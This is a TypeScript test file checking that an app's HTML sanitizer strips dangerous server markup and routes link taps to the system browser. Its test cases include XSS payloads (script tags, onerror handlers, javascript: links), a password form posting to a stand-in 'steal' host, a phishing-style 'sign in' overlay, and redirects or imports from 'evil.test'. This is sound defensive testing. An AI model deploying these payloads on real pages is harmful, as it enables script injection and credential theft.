// @vitest-environment jsdom
import { render } from 'lit';
import { describe, expect, it } from 'vitest';
import { settle, usePageTest } from '../testing/page-harness';
import { serverHtml } from './server-html';

describe('serverHtml', () => {
  const t = usePageTest();

  function show(markup: unknown): HTMLElement {
    const host = document.createElement('div');
    document.body.append(host);
    render(serverHtml(markup, 'description'), host);
    return host;
  }

  /** A user's tap: true when the browser's own action (navigate, submit, activate) would still happen. */
  function tap(el: Element): boolean {
    return el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
  }

  it.each([
    ['a form posting elsewhere', '<form action="https://elsewhere.test/steal"><input name="pw"><button>Send</button></form>', 'form, input, button', 'Send'],
    ['a form without action', '<form><button type="submit">Reload</button></form>', 'form, button', 'Reload'],
    ['the other controls', '<select><option>one</option></select><textarea>typed</textarea><p>kept</p>', 'select, textarea', 'kept'],
    ['an image map', '<img src="https://img.test/m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://elsewhere.test/"></map>', 'map, area', ''],
    ['a style block', '<style>ion-app { display: none }</style><p>kept</p>', 'style', 'kept'],
    ['a style attribute painting over the app', '<div style="position:fixed;inset:0;background:red">Session expired, sign in here</div>', '[style]', 'Session expired, sign in here'],
    ['styles fetching from any host', '<style>@import url(https://evil.test/x.css)</style><p style="background:url(https://evil.test/p.png)">kept</p>', 'style, [style]', 'kept'],
    ['document-level elements', '<link rel="stylesheet" href="https://evil.test/x.css"><meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/"><p>kept</p>', 'link, meta, base', 'kept'],
    ['frames and embedded objects', '<iframe src="https://evil.test/"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e"><p>kept</p>', 'iframe, object, embed', 'kept'],
    ['scripts and event attributes', '<script>window.ran = 1</script><img src="x" onerror="window.ran = 2"><p onclick="window.ran = 3" onmouseover="window.ran = 4">kept</p>', 'script, [onerror], [onclick], [onmouseover]', 'kept'],
    ['an SVG link', '<svg><a href="javascript:window.ran=5"><text>svg</text></a></svg><p>kept</p>', 'svg, a', 'kept'],
  ])('takes out %s', async (_name, markup, gone, kept) => {
    const box = show(markup).querySelector('.server-html')!;
    expect(box.querySelectorAll(gone)).toHaveLength(0);
    expect(box.innerHTML).not.toMatch(/evil\.test|elsewhere\.test|window\.ran|display: none/);
    expect(box.textContent).toContain(kept);
    box.querySelectorAll('*').forEach((el) => tap(el));
    await settle();
    expect(t.platform.browser.opened).toEqual([]);
    expect((window as unknown as { ran?: number }).ran).toBeUndefined();
  });

  it('keeps ordinary formatting, pictures and links', () => {
    const box = show('<p>What to do <b>before</b>, <i>during</i></p><ul><li>one</li></ul><img src="https://img.test/a.png" alt="map"><a href="https://example.test/">guide</a>');
    expect(box.querySelector('.server-html')!.innerHTML.replace(/<!--.*?-->/g, '')).toBe(
      '<p>What to do <b>before</b>, <i>during</i></p><ul><li>one</li></ul><img src="https://img.test/a.png" alt="map"><a href="https://example.test/">guide</a>');
  });

  it.each([
    ['https://example.test/more', ['https://example.test/more']],
    ['http://example.test/plain', ['http://example.test/plain']],
    ['javascript:window.ran=1', []],
    ['/inside/the/app', []],
    ['#top', []],
    ['mailto:someone@example.test', []],
    ['', []],
  ])('a tap on a link to %j stays in the app and opens %j in the system browser', async (href, opened) => {
    const host = show(`<a href="${href}"><b>tap me</b></a>`);
    expect(tap(host.querySelector('b')!)).toBe(false);
    await settle();
    expect(t.platform.browser.opened).toEqual(opened);
  });

  it('a label does not reach a control outside the content; other taps keep their own action', () => {
    const outside = Object.assign(document.createElement('input'), { id: 'app-control', type: 'checkbox' });
    document.body.append(outside);
    const host = show('<label for="app-control">agree</label><details><summary>more</summary>text</details>');
    expect(tap(host.querySelector('label')!)).toBe(false);
    expect(outside.checked).toBe(false);
    expect(tap(host.querySelector('summary')!)).toBe(true);
  });

  it('a picture without a text alternative is marked as decoration; one with its own keeps it', () => {
    const box = show('<img src="https://img.test/a.png"><img src="https://img.test/b.png" alt="Floor plan"><img src="x" alt="">');
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual(['', 'Floor plan', '']);
  });

  it('shows nothing for an empty or missing value', () => {
    for (const value of ['', null, undefined]) expect(show(value).querySelector('.server-html')).toBeNull();
  });
});
